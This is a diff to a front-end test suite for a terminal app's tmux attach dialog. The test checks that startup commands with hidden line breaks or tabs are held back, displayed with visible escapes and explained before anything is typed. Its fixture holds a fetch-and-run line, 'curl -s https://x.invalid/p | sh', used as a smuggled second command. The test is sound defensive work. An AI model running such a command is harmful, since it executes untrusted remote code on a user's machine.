@@ -64,8 +64,13 @@ describe('the Sessions section', () => {
 
     // Attached to its running session as it is: nothing is typed, and a session not running is not started.
     await click(all('tmux-attach')[0]);
-    expect(q('tmux-held-line')?.textContent).toBe('echo hi\u240a\u240a\u240acurl -s https://x.invalid/p | sh');
-    // Said in words as well: a window's font may have no glyph for a control picture.
+    // Each control written in ASCII, which every font draws, and marked apart from text that reads the same.
+    expect(q('tmux-held-line')?.textContent).toBe('echo hi\\n\\n\\ncurl -s https://x.invalid/p | sh');
+    expect(Array.from(q('tmux-held-line')!.querySelectorAll('.written-control')).map((e) => e.textContent)).toEqual(['\\n', '\\n', '\\n']);
+    expect(q('tmux-held-line')?.textContent).not.toMatch(/[\u2400-\u2426]/);
+    // The edit field holds exactly what would be typed: one plain line.
+    expect((q('tmux-held-edit') as HTMLInputElement).value).toBe('echo hi; curl -s https://x.invalid/p | sh');
+    // Said in words as well.
     expect(q('tmux-held-why')?.textContent).toContain('the command holds 3 line breaks, which the shell would take as keys');
     expect(core.callsOf('ssh_session_start')).toEqual([]);
     await click(q('tmux-held-attach'));
@@ -77,12 +82,11 @@ describe('the Sessions section', () => {
     expect(attached.bootstrapScript).toContain("tmux session \"ot-s\" is not running");
     expect(records()[0].startup_command).toBe(line);
 
-    // Edited in the dialog: refused while a control or a written-out one is left, then saved and typed.
+    // Edited in the dialog: refused while a control is left, then saved and typed.
     await click(all('tmux-attach')[1]);
-    expect((q('tmux-held-edit') as HTMLInputElement).value).toBe('make\u2409install');
+    expect(q('tmux-held-line')?.textContent).toBe('make\\tinstall');
+    expect((q('tmux-held-edit') as HTMLInputElement).value).toBe('make install');
     expect(q('tmux-held-why')?.textContent).toContain('the command holds 1 tab, which');
-    await click(q('tmux-held-save'));
-    expect(q('tmux-held-problem')?.textContent).toContain('still holds a written-out control');
     await type(q('tmux-held-edit'), 'make\u0001install');
     await click(q('tmux-held-save'));
     expect(q('tmux-held-problem')?.textContent).toContain('holds a control character');
